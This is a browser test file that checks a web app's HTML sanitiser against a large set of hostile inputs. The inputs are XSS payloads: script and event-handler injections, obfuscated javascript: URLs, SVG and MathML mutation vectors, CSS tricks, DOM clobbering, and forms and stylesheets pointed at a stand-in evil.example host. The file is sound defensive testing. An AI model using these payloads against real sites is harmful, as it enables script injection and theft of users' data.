// Hostile server HTML through safeHtml() and safeFragment() in a real browser: happy-dom cannot
// run DOMPurify faithfully, so the sanitiser's guarantees are checked here, in the live app page.
import { build } from 'vite'
import { fileURLToPath } from 'node:url'
import { test, expect } from './fixtures'

declare global {
  interface Window {
    SafeHtmlLib?: {
      safeHtml(html: unknown): string
      safeFragment(html: unknown, options?: { article?: boolean }): DocumentFragment
      ALLOWED_TAGS: readonly string[]
      ALLOWED_ATTR: readonly string[]
    }
  }
}

type Case = [name: string, html: string, keep: string[]]

const IMG = 'https://img.example.com/a.png'

const HOSTILE: Case[] = [
  ['script tags', '<p>前文</p><script>alert(1)</script><p>后文</p><script src="https://evil.example/x.js"></script>', ['前文', '后文']],
  [
    'event attributes',
    `<img src="${IMG}" onerror="alert(1)" onload="alert(1)" alt="图"><p onclick="alert(1)" onmouseover="alert(1)">点我</p><a href="https://example.com/" onfocus="alert(1)" autofocus>链接</a><div onpointerenter=alert(1) style="color:red">块</div><table onmouseenter=alert(1)><tr><td onclick=alert(1)>格子</td></tr></table><details open ontoggle=alert(1)>详情</details><body onload=alert(1)>正文</body>`,
    ['点我', '链接', '块', '格子', '详情', '正文'],
  ],
  ['javascript: link', '<a href="javascript:alert(1)">甲</a>', ['甲']],
  ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">乙</a>', ['乙']],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">丙</a>', ['丙']],
  [
    'image sources',
    '<img src="javascript:alert(1)"><img src="data:image/svg+xml,<svg onload=alert(1)>"><img src="vbscript:x"><img src="x" onerror="alert(1)">图后',
    ['图后'],
  ],
  [
    'obfuscated javascript: URLs',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">丁</a><a href="jav&#x09;ascript:alert(1)">戊</a><a href=" &#x0A; javascript:alert(1)">己</a><a href="JaVaScRiPt:alert(1)">庚</a><a href="java\u0000script:alert(1)">辛</a><a href="&#14;javascript:alert(1)">壬</a><a href="javascript&colon;alert(1)">癸</a>',
    ['丁', '戊', '己', '庚', '辛', '壬', '癸'],
  ],
  [
    'svg',
    '<svg onload=alert(1)><circle r="5"></circle></svg><svg><animate attributeName="href" to="javascript:alert(1)"></animate><a><text>动画</text></a></svg><svg><a xlink:href="javascript:alert(1)"><text>X</text></a></svg><svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>图形后',
    ['图形后'],
  ],
  [
    'mathml',
    '数学前<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math><form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    ['数学前'],
  ],
  [
    'style attacks',
    '<p style="width: expression(alert(1))">式</p><p style="background:url(javascript:alert(1))">背景</p><p style="behavior: url(x.htc)">行为</p><p style="-moz-binding:url(https://evil.example/x.xml#xss)">绑定</p><p style="color: red; background-image: url(https://evil.example/t.png)">混合</p><p style="color: re\\d; font-size: 1\\70 x">转义</p><p style="color:/**/red;position:fixed;top:0">注释</p><style>@import "https://evil.example/x.css"; body { background: red }</style>样式后',
    ['式', '背景', '行为', '绑定', '混合', '转义', '注释', '样式后'],
  ],
  ['broken and nested markup', '<p>未闭合<b>粗体<i>斜体', ['未闭合', '粗体', '斜体']],
  ['split script tag', '<scr<script>ipt>alert(1)</scr</script>ipt>尾巴', ['尾巴']],
  ['comments', '<!-- <img src=x onerror=alert(1)> -->注释后<!--><img src=x onerror=alert(1)>-->', ['注释后']],
  ['noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">无脚本</p></noscript>之后', ['之后']],
  ['template', '<template><img src=x onerror=alert(1)></template>模板后', ['模板后']],
  [
    'iframe, object, embed',
    '<iframe srcdoc="<script>alert(1)</script>"></iframe><iframe src="javascript:alert(1)"></iframe><object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">嵌入后',
    ['嵌入后'],
  ],
  [
    'forms',
    '<form action="javascript:alert(1)"><button formaction="javascript:alert(1)">按钮</button><input type="submit" formaction="javascript:alert(1)" value="提交"><input type="image" src="x" onerror="alert(1)"></form>表单后',
    ['按钮', '表单后'],
  ],
  [
    'meta, base, link',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="javascript:alert(1)//"><link rel="stylesheet" href="https://evil.example/x.css"><a href="x">基址</a>',
    ['基址'],
  ],
  [
    'attribute breakout',
    '<p title="</p><img src=x onerror=alert(1)>">属性</p><a href="https://example.com/&quot;onmouseover=&quot;alert(1)">引号</a>',
    ['属性', '引号'],
  ],
  [
    "the widget kit's own classes",
    '<div class="van-overlay" style="z-index: 9999">盖</div><div class="van-toast van-toast--middle van-toast--text">假提示</div><a class="van-popup van-popup--center" href="https://evil.example/">外站</a><p class="home">页</p>',
    ['盖', '假提示', '外站', '页'],
  ],
  [
    'videos',
    '<video src="javascript:alert(1)" poster="javascript:alert(1)" controls autoplay onplay="alert(1)" onerror="alert(1)" onloadstart="alert(1)">视频一</video><video poster="data:image/svg+xml,<svg onload=alert(1)>"><source src="vbscript:x" onerror="alert(1)"><source src="data:video/mp4;base64,AAAA" type="video/mp4"><track src="javascript:alert(1)" kind="subtitles"></video><video src="/v.mp4" onerror="alert(1)" onloadedmetadata="alert(1)" controls="javascript:alert(1)"></video>视频后',
    ['视频一', '视频后'],
  ],
  [
    'relative addresses with handlers',
    '<img src="/fakeimg/goods-1.svg" onload="alert(1)" onerror="alert(1)"><img src="fakeimg/none.png" onerror="alert(1)"><img src="//127.0.0.1:9/x.png" onerror="alert(1)"><img src=" java&#x09;script:alert(1)"><img src="&#x6A;avascript:alert(1)">相对后',
    ['相对后'],
  ],
  [
    'a description as a server might send it',
    '<p style="text-align:center"><img src="/fakeimg/goods-2.svg"></p><video src="/fakeimg/video-1.mp4" poster="/fakeimg/goods-3.svg" controls width="100%"></video><script>window.__xss=1</script><iframe src="//evil.example/"></iframe><form action="//evil.example/"><input name="pwd"></form><a href="//evil.example/">相对链接</a>详情后',
    ['相对链接', '详情后'],
  ],
  [
    'DOM clobbering',
    `<img id="location" name="cookie" src="${IMG}"><form id="location" name="cookie"><input name="cookie"><input id="attributes"></form><a id="defaultView" name="body" href="https://example.com/">钩子</a><p id="SafeHtmlLib">段落</p>`,
    ['钩子', '段落'],
  ],
]

let bundle = ''

// outside sites answer at once (here, pictures that load): a slow name lookup under load would
// otherwise outlast the wait for every picture to finish
test.beforeEach(async ({ page }) => {
  await page.route(/^https?:\/\/[^/]*example(\.com)?[:/]/, (route) =>
    route.fulfill({ status: 200, contentType: 'image/svg+xml', body: '<svg xmlns="http://www.w3.org/2000/svg" width="1" height="1"/>' }),
  )
})

test.beforeAll(async () => {
  const res = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: fileURLToPath(new URL('../src/utils/safeHtml.ts', import.meta.url)), name: 'SafeHtmlLib', formats: ['iife'] },
    },
  })
  const out = Array.isArray(res) ? res[0] : res
  if (!out || !('output' in out)) throw new Error('no bundle')
  const chunk = out.output.find((c) => c.type === 'chunk')
  if (!chunk || chunk.type !== 'chunk') throw new Error('no chunk')
  bundle = chunk.code
})

test('hostile server HTML is harmless once inserted into the live page', async ({ page, fake }) => {
  const dialogs: string[] = []
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  await page.goto(fake.appUrl)
  await page.addScriptTag({ content: bundle })

  const results = await page.evaluate((cases) => {
    const lib = window.SafeHtmlLib
    if (!lib) throw new Error('safeHtml not loaded')
    const tags = new Set(lib.ALLOWED_TAGS)
    const attrs = new Set([...lib.ALLOWED_ATTR, 'target', 'rel'])
    // pictures and videos may name no scheme (relative, "//host"); links only http(s)
    const http = /^https?:\/\//i
    const mediaOk = (v: string) => {
      try {
        const plain = [...v].every((c) => c.charCodeAt(0) >= 0x20 && c !== '\\')
        return plain && ['http:', 'https:'].includes(new URL(v, 'https://relative.invalid/').protocol)
      } catch {
        return false
      }
    }
    return cases.map(([name, html]) => {
      const out = lib.safeHtml(html)
      const box = document.createElement('div')
      box.innerHTML = out
      document.body.append(box)
      const problems: string[] = []
      for (const el of box.querySelectorAll('*')) {
        if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml' || !tags.has(el.localName)) problems.push(`element ${el.localName}`)
        for (const a of el.attributes) {
          if (!attrs.has(a.name)) problems.push(`attribute ${a.name} on ${el.localName}`)
          if (a.name === 'href' && !http.test(a.value)) problems.push(`${a.name}=${a.value}`)
          if ((a.name === 'src' || a.name === 'poster') && !mediaOk(a.value)) problems.push(`${a.name}=${a.value}`)
          if (a.name === 'controls' && a.value !== '') problems.push(`controls=${a.value}`)
          if (a.name === 'style' && /url\(|expression|javascript|behavior|binding|import|position|\\/i.test(a.value))
            problems.push(`style=${a.value}`)
        }
        if (getComputedStyle(el).position === 'fixed') problems.push(`fixed ${el.localName}`)
        if (
          el.localName === 'a' &&
          el.hasAttribute('href') &&
          (el.getAttribute('target') !== '_blank' || el.getAttribute('rel') !== 'noopener noreferrer')
        )
          problems.push('link without target/rel')
      }
      // what the live document made of it must sanitise to itself (no mutation on re-parse)
      if (lib.safeHtml(box.innerHTML) !== box.innerHTML) problems.push(`unstable: ${box.innerHTML}`)
      return { name, out, problems, text: box.textContent ?? '' }
    })
  }, HOSTILE)

  // every picture has loaded or failed, so a load or error handler that slipped through has run
  await expect.poll(() => page.evaluate(() => [...document.images].every((img) => img.complete))).toBe(true)
  expect(dialogs).toEqual([])
  // the app may move between its own hash routes; nothing may take the page elsewhere
  const { origin, pathname } = new URL(page.url())
  expect({ origin, pathname }).toEqual({ origin: new URL(fake.appUrl).origin, pathname: new URL(fake.appUrl).pathname })
  expect(await page.evaluate(() => typeof document.cookie === 'string' && document.location === window.location && !!window.SafeHtmlLib)).toBe(true)

  expect(Object.fromEntries(results.map((r) => [r.name, r.problems]))).toEqual(Object.fromEntries(HOSTILE.map(([name]) => [name, []])))
  for (const [name, , keep] of HOSTILE) {
    const text = results.find((r) => r.name === name)?.text ?? ''
    for (const word of keep) expect(text, `${name} keeps "${word}"`).toContain(word)
  }
})

test('the allow-list survives as written, links and pictures tidied', async ({ page, fake }) => {
  await page.goto(fake.appUrl)
  await page.addScriptTag({ content: bundle })
  const rich =
    '<h2 class="title">标题</h2><p style="color: #333; text-align: center; margin: 0 auto; font-size: 14px !important">段落<br><b>粗</b><strong>强</strong><i>斜</i><em>重</em><u>下</u><s>删</s><small>小</small><sub>下标</sub><sup>上标</sup><mark>标记</mark></p>' +
    '<ul><li>一</li></ul><ol><li>二</li></ol><blockquote>引用</blockquote><pre><code>代码</code></pre><hr>' +
    '<table style="border-collapse: collapse; width: 100%"><caption>表</caption><colgroup><col width="40"></colgroup><thead><tr><th colspan="2">头</th></tr></thead><tbody><tr><td rowspan="2" style="border: 1px solid rgb(0, 0, 0); padding: 4px">格</td></tr></tbody><tfoot><tr><td>脚</td></tr></tfoot></table>' +
    `<div><span class="x">图</span><img src="${IMG}" alt="商品" width="300" height="200"></div>`
  const links =
    '<a href="https://shop.example.com/a?b=1&amp;c=2" target="_self" rel="opener">外链</a><a href="/goods/1">站内</a><a href="#/home">锚</a><a href="//evil.example/x">协议相对</a>' +
    '<img src="/static/a.png" alt="相对"><img src="static/b.png"><img src="//cdn.example.com/c.png"><img src="data:image/png;base64,AAAA">' +
    '<video src="/v/a.mp4" poster="//cdn.example.com/p.png" controls="controls" width="320" height="180" autoplay loop muted><source src="v/b.mp4" type="video/mp4"><source src="javascript:alert(1)"></video><p style="position: fixed; top: 0; color: red; margin-top: -500px; width: calc(100% + 10px)">挤</p>'

  const [richOut, linksOut] = await page.evaluate(
    ([a, b]) => {
      const lib = window.SafeHtmlLib
      if (!lib) throw new Error('safeHtml not loaded')
      return [lib.safeHtml(a), lib.safeHtml(b)]
    },
    [rich, links],
  )
  // class goes: the kit's global classes would bring back their fixed layers
  expect(richOut).toBe(rich.replace(' class="title"', '').replace(' class="x"', ''))
  expect(linksOut).toBe(
    '<a href="https://shop.example.com/a?b=1&amp;c=2" target="_blank" rel="noopener noreferrer">外链</a><a>站内</a><a>锚</a><a>协议相对</a>' +
      '<img src="/static/a.png" alt="相对"><img src="static/b.png"><img src="//cdn.example.com/c.png">' +
      '<video src="/v/a.mp4" poster="//cdn.example.com/p.png" controls="" width="320" height="180"><source src="v/b.mp4"></video><p style="color: red">挤</p>',
  )
})

// ---------------------------------------------------------------- fetched articles (node form)

/** name, a fetched page, texts that stay, texts that go with their element */
type ArticleCase = [name: string, html: string, keep: string[], drop: string[]]

const PWN = (n: number | string) => `window.__pwned=${JSON.stringify(String(n))}`

const ARTICLE_HOSTILE: ArticleCase[] = [
  [
    'script schemes in every spelling',
    `<a href="JaVaScRiPt:${PWN(1)}">大写</a><a href="java\tscript:${PWN(2)}">制表</a><a href="java&#x0A;script:${PWN(3)}">换行</a>` +
      `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${PWN(4)}">实体</a><a href="&#x6A;avascript&colon;${PWN(5)}">十六进制</a>` +
      `<a href=" \u0001javascript:${PWN(6)}">控制符</a><a href="vbscript:msgbox(1)">旧脚本</a><a href="data:text/html,<script>${PWN(7)}</script>">数据</a>` +
      `<img data-src="JaVaScRiPt:${PWN(8)}"><img data-src="java\tscript:${PWN(9)}"><video data-src="javascript:${PWN(10)}" poster="javascript:${PWN(11)}" controls>视频</video>链接后`,
    ['大写', '制表', '换行', '实体', '十六进制', '控制符', '旧脚本', '数据', '视频', '链接后'],
    [],
  ],
  [
    'data-src with hostile or relative addresses',
    `<img data-src="data:image/svg+xml,<svg onload=${PWN(12)}>"><img src="${IMG}" data-src="javascript:${PWN(13)}"><iframe data-src="https://evil.example/"></iframe>` +
      `<video controls><source data-src="vbscript:x"><source data-src="/v/a.mp4"></video><img data-src="/fakeimg/goods-1.svg"><img src="fakeimg/goods-2.svg"><img data-src="//evil.example/x.png"><a href="/home">站内</a>图后`,
    ['站内', '图后'],
    [],
  ],
  [
    'svg nesting',
    `<svg><style><img src=x onerror="${PWN(14)}"></style></svg><svg><foreignObject><p>异物文字</p><img src=x onerror="${PWN(15)}"></foreignObject></svg>` +
      `<svg><a xlink:href="javascript:${PWN(16)}"><text>图形链接</text></a><animate attributeName="href" to="javascript:${PWN(17)}"></animate></svg><svg><p><style><img src=x onerror="${PWN(18)}"></style></p></svg>图形后`,
    ['图形后'],
    ['异物文字', '图形链接'],
  ],
  [
    'mathml nesting',
    `<math><mtext><table><mglyph><style><img src=x onerror="${PWN(19)}"></style></mglyph></table></mtext></math><math><mi><b>数学文字</b></mi></math>` +
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${PWN(20)}">数学后`,
    [],
    ['数学文字'],
  ],
  [
    'srcdoc and srcset',
    `<iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe><p srcdoc="x">段落</p><img srcset="https://evil.example/x.png 2x" data-src="${IMG}" alt="图">`,
    ['段落'],
    [],
  ],
  [
    'base, meta refresh, link imports',
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><meta http-equiv="set-cookie" content="a=1">' +
      '<link rel="import" href="https://evil.example/x.html"><link rel="stylesheet" href="https://evil.example/x.css"><link rel="preload" as="script" href="https://evil.example/x.js"><a href="https://example.com/ok">基址后</a>',
    ['基址后'],
    [],
  ],
  [
    'forms go with their fields',
    `<form action="https://evil.example/steal" method="post"><p>表单说明</p><input name="pwd" value="表单字段"><button formaction="javascript:${PWN(21)}">提交按钮</button><textarea>文本框</textarea><select><option>选项</option></select></form>` +
      `<button onclick="${PWN(22)}">孤按钮</button><input type="image" src="x" onerror="${PWN(23)}">表单后`,
    ['表单后'],
    ['表单说明', '提交按钮', '文本框', '选项', '孤按钮'],
  ],
  [
    'style sheets and @import',
    '<style>@import "https://evil.example/x.css"; * { display: none !important } .van-nav-bar { visibility: hidden }</style>' +
      '<p style="color: red; background: url(https://evil.example/t.png)">背景段</p><p style="color: red; @import url(https://evil.example/x.css)">导入段</p><p style="color: blue">蓝色段</p>',
    ['背景段', '导入段', '蓝色段'],
    ['@import', 'display'],
  ],
  [
    'event handlers on article elements',
    `<section onclick="${PWN(24)}">节</section><figure onmouseover="${PWN(25)}"><img data-src="${IMG}" onload="${PWN(26)}" onerror="${PWN(27)}"><figcaption onfocus="${PWN(28)}" tabindex="1" autofocus>说明</figcaption></figure>` +
      `<details open ontoggle="${PWN(29)}">详情</details><video data-src="https://img.example.com/v.mp4" onloadstart="${PWN(30)}" onerror="${PWN(31)}" controls autoplay></video><body onload="${PWN(32)}">正文</body>`,
    ['节', '说明', '详情', '正文'],
    [],
  ],
  [
    'embeds and their kin go with their content',
    '<object data="https://evil.example/x.swf"><param name="movie" value="x">对象内容</object><embed src="https://evil.example/x.swf"><applet code="x">小程序内容</applet>' +
      '<noscript>无脚本内容</noscript><template>模板内容</template><noembed>内嵌内容</noembed><canvas>画布内容</canvas><script>脚本内容</script><xmp>原样内容</xmp>嵌入后',
    ['嵌入后'],
    ['对象内容', '小程序内容', '无脚本内容', '模板内容', '内嵌内容', '画布内容', '脚本内容', '原样内容'],
  ],
  [
    "overlays and the widget kit's classes",
    '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 99999; background-color: red">遮挡层</div>' +
      '<div class="van-overlay van-nav-bar" id="app">类名层</div><section style="margin-top: -100px; position: sticky; top: 0">上移层</section>',
    ['遮挡层', '类名层', '上移层'],
    [],
  ],
  [
    'DOM clobbering',
    `<img id="location" name="cookie" data-src="${IMG}"><a id="defaultView" name="body" href="https://example.com/">钩子</a><form name="__fakePushNamed"><input name="attributes"></form><p id="SafeHtmlLib">段</p>`,
    ['钩子', '段'],
    [],
  ],
  [
    'a whole page with its head',
    `<!DOCTYPE html><html><head><meta charset="utf-8"><title>标题文字</title><base href="https://evil.example/"><style>body{display:none}</style><script>${PWN(33)}</script></head>` +
      `<body onload="${PWN(34)}"><div id="js_content" style="visibility: hidden; opacity: 0"><section><p>页面正文</p></section></div><script>${PWN(35)}</script></body></html>`,
    ['页面正文'],
    ['标题文字'],
  ],
]

test('hostile article pages leave nothing harmful once their nodes are inserted', async ({ page, fake }) => {
  const dialogs: string[] = []
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  const outside: string[] = []
  page.on('request', (r) => {
    if (/evil\.example/.test(r.url())) outside.push(r.url())
  })
  await page.goto(fake.appUrl)
  await page.addScriptTag({ content: bundle })
  // style sheets other than the app's own links (the icon font's arrives when the page is idle)
  const before = await page.evaluate(() => ({
    base: document.baseURI,
    sheets: [...document.styleSheets].filter((sheet) => !sheet.href?.startsWith(location.origin)).length,
  }))

  const results = await page.evaluate((cases) => {
    const lib = window.SafeHtmlLib
    if (!lib) throw new Error('safeHtml not loaded')
    const tags = new Set(lib.ALLOWED_TAGS)
    const attrs = new Set([...lib.ALLOWED_ATTR, 'target', 'rel', 'referrerpolicy'])
    return cases.map(([name, html]) => {
      const box = document.createElement('div')
      box.style.cssText = 'contain: content; overflow: hidden'
      document.body.append(box)
      box.replaceChildren(lib.safeFragment(html, { article: true }))
      const problems: string[] = []
      for (const el of box.querySelectorAll('*')) {
        if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml' || !tags.has(el.localName)) problems.push(`element ${el.localName}`)
        for (const a of el.attributes) {
          if (!attrs.has(a.name)) problems.push(`attribute ${a.name} on ${el.localName}`)
          // a fetched page's addresses must name their site: nothing relative, no other scheme
          if (['href', 'src', 'poster'].includes(a.name) && !/^https?:\/\/[^/]/i.test(a.value)) problems.push(`${a.name}=${a.value}`)
          if (a.name === 'referrerpolicy' && (el.localName !== 'img' || a.value !== 'no-referrer')) problems.push(`referrerpolicy on ${el.localName}`)
          if (a.name === 'style' && /url\(|expression|javascript|import|position|z-index|visibility|opacity/i.test(a.value))
            problems.push(`style=${a.value}`)
        }
        if (el.localName === 'img' && el.getAttribute('referrerpolicy') !== 'no-referrer') problems.push('picture sends the referrer')
        if (getComputedStyle(el).position !== 'static') problems.push(`${getComputedStyle(el).position} ${el.localName}`)
      }
      return { name, problems, text: box.textContent ?? '' }
    })
  }, ARTICLE_HOSTILE)

  await expect.poll(() => page.evaluate(() => [...document.images].every((img) => img.complete))).toBe(true)
  expect(dialogs).toEqual([])
  expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned ?? null)).toBeNull()
  expect(
    await page.evaluate(() => ({
      base: document.baseURI,
      sheets: [...document.styleSheets].filter((sheet) => !sheet.href?.startsWith(location.origin)).length,
    })),
  ).toEqual(before)
  expect(outside).toEqual([])
  const { origin, pathname } = new URL(page.url())
  expect({ origin, pathname }).toEqual({ origin: new URL(fake.appUrl).origin, pathname: new URL(fake.appUrl).pathname })

  expect(Object.fromEntries(results.map((r) => [r.name, r.problems]))).toEqual(Object.fromEntries(ARTICLE_HOSTILE.map(([name]) => [name, []])))
  for (const [name, , keep, drop] of ARTICLE_HOSTILE) {
    const text = results.find((r) => r.name === name)?.text ?? ''
    for (const word of keep) expect(text, `${name} keeps "${word}"`).toContain(word)
    for (const word of drop) expect(text, `${name} drops "${word}"`).not.toContain(word)
  }
})

test('an article keeps its layout elements and lazily loaded pictures, as nodes of the page', async ({ page, fake }) => {
  await page.goto(fake.appUrl)
  await page.addScriptTag({ content: bundle })
  const article =
    '<section class="x" style="text-align: center"><figure><img class="rich_pages" data-src="https://img.example.com/a.png" src="data:image/gif;base64,R0lGOD" data-ratio="0.5" alt="图" width="300">' +
    '<figcaption>图注</figcaption></figure><p>正文<a href="https://example.com/more" target="_self">更多</a></p><img src="https://img.example.com/b.png"><img data-src="/fakeimg/c.svg"></section>'
  const out = await page.evaluate((html) => {
    const lib = window.SafeHtmlLib
    if (!lib) throw new Error('safeHtml not loaded')
    const fragment = lib.safeFragment(html, { article: true })
    const box = document.createElement('div')
    box.replaceChildren(fragment)
    return {
      html: box.innerHTML,
      own: box.firstElementChild?.ownerDocument === document,
      plain: lib.safeHtml('<section><figure><figcaption>说</figcaption></figure></section>'),
    }
  }, article)
  expect(out.own).toBe(true)
  expect(out.html).toBe(
    '<section style="text-align: center"><figure><img src="https://img.example.com/a.png" alt="图" width="300" referrerpolicy="no-referrer">' +
      '<figcaption>图注</figcaption></figure><p>正文<a href="https://example.com/more" target="_blank" rel="noopener noreferrer">更多</a></p><img src="https://img.example.com/b.png" referrerpolicy="no-referrer"></section>',
  )
  // the string form keeps its rules and takes the new layout elements too
  expect(out.plain).toBe('<section><figure><figcaption>说</figcaption></figure></section>')
})
